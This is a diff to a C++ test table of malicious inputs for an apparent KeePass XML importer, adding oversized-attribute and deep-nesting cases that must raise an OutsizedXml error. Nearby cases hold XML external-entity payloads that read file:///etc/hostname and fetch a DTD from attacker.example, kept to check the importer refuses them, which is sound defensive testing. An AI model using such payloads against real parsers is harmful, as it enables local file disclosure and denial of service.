@@ -216,6 +216,20 @@ const BadInput badInputs[] = {
      "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile [<!ENTITY % remote SYSTEM \"file:///etc/hostname\"> %remote;]>\n"
      "<KeePassFile><Root/></KeePassFile>\n",
      ImportError::Problem::XmlDeclarations, 2},
+    // Markup the parser would hold whole, and nesting beyond any KeePass
+    // file's: refused as it comes.
+    {"XmlHugeAttribute",
+     "<?xml version=\"1.0\"?>\n<KeePassFile><Root>\n<Group a=\"" + std::string(2 << 20, 'x')
+         + "\"/></Root></KeePassFile>\n",
+     ImportError::Problem::OutsizedXml, 3},
+    {"XmlDeepNesting",
+     [] {
+         std::string deep = "<?xml version=\"1.0\"?>\n<KeePassFile>\n";
+         for (int i = 0; i < 5000; ++i)
+             deep += "<Group>";
+         return deep;
+     }(),
+     ImportError::Problem::OutsizedXml, 3},
     {"XmlExternalUrl",
      "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile SYSTEM \"http://attacker.example/k.dtd\">\n"
      "<KeePassFile><Root><Group><Entry><String><Key>Notes</Key><Value>&x;</Value></String>"
